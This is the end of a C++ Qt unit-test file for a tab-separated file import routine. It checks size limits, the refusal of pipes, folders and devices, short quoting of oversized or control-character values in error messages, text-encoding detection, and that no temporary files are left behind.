            QVERIFY2(number != 0 && message.contains(QStringLiteral("larger than 64 MB")), qPrintable(message));
        } else {
            QCOMPARE(readImportFile(at("big.tsv")).size(), size);
        }
    }
    QFile::remove(at("big.tsv"));

    // Not a regular file: refused at once, a pipe without a writer and an
    // endless device included.
    QVERIFY(::mkfifo(QFile::encodeName(at("pipe")).constData(), 0644) == 0);
    QVERIFY(QDir().mkdir(at("folder")));
    for (const auto& [path, words] : {std::pair{at("pipe"), "not a regular file"}, std::pair{at("folder"), "a folder"},
                                      std::pair{QStringLiteral("/dev/zero"), "not a regular file"}}) {
        const auto [number, message] = errorOf([&] { readImportFile(path); });
        QVERIFY2(number == qz::ErrNotRegularFile && message.contains(QLatin1String(words)) && message.contains(path),
                 qPrintable(message));
    }
    const auto [number, message] = errorOf([&] { readImportFile(at("missing.tsv")); });
    QVERIFY2(number == qz::ErrFileNotFound && message.contains(at("missing.tsv")), qPrintable(message));
}

void TestExchange::import_messagesQuoteShortExcerpts() {
    const QByteArray source = firstLines(defaultSource(), 11);
    auto allShort = [](const QStringList& problems) {
        return !problems.isEmpty() && std::all_of(problems.begin(), problems.end(), oneShortLine);
    };

    // A column name of 1 MB.
    const QStringList wide = readImport(source.split('\n')[0] + '\t' + QByteArray(1 << 20, 'x') + '\n' + source).problems;
    QVERIFY2(allShort(wide), qPrintable(wide.join('\n').left(500)));
    QVERIFY(anyContains(wide, QStringLiteral("unknown column \"") + QString(40, QLatin1Char('x')) + QChar(0x2026) + '"'));

    // Keys and numbers of 100 KB, with control characters in them.
    QList<QByteArray> lines = source.split('\n');
    QList<QByteArray> f = lines[4].split('\t');
    f[2] = QByteArray(100000, 'k');
    f[4] = "12\x1b[2J" + QByteArray(100000, '9');
    lines[4] = f.join('\t');
    const QStringList keys = readImport(lines.join('\n')).problems;
    QVERIFY2(allShort(keys), qPrintable(keys.join('\n').left(500)));
    QVERIFY2(anyContains(keys, QStringLiteral("\"12\\x1B[2J999")), qPrintable(keys.join('\n').left(500)));

    // UTF-32 is said as such; UTF-16 without its mark gives no NUL in a message.
    const QString text = QString::fromUtf8(source);
    QByteArray utf32("\xFF\xFE\0\0", 4);
    for (const char32_t c : text.toUcs4()) utf32 += QByteArray(reinterpret_cast<const char*>(&c), 4);
    QCOMPARE(readImport(utf32).problems, QStringList{QStringLiteral("the file is UTF-32 text (save the file as UTF-8 text)")});
    const QStringList noMark =
        readImport(QByteArray(reinterpret_cast<const char*>(text.utf16()), text.size() * 2)).problems;
    QVERIFY2(allShort(noMark), qPrintable(noMark.join('\n').left(500)));
}

void TestExchange::import_checkLeavesNoFile() {
    // The content check works in memory: where no temporary file can be
    // made at all (the temporary folder is a file) it still checks, so a run
    // cut short cannot leave a file of it behind.
    const QByteArray tmp = qgetenv("TMPDIR");
    QTemporaryDir dir;
    const QString notAFolder = dir.filePath(QStringLiteral("tmp"));
    QVERIFY(bankfixture::writeFile(notAFolder, "a file"));
    qputenv("TMPDIR", QFile::encodeName(notAFolder));
    QVERIFY(!QTemporaryDir().isValid());
    const auto [number, message] = errorOf([&] {
        const ImportReading good = readImport(formatItems(tenItems()));
        QCOMPARE(good.rows.size(), std::size_t(10));
        std::vector<Item> bad = tenItems();
        bad[4].felelet2 = QStringLiteral("E");
        QVERIFY(anyContains(readImport(formatItems(bad)).problems, QStringLiteral("line 6, felelet2: ")));
    });
    if (tmp.isNull()) qunsetenv("TMPDIR");
    else qputenv("TMPDIR", tmp);
    QVERIFY2(number == 0, qPrintable(message));
    QCOMPARE(listing(dir.path()), QStringList{QStringLiteral("tmp")});
}

QTEST_GUILESS_MAIN(TestExchange)
#include "tst_exchange.moc"
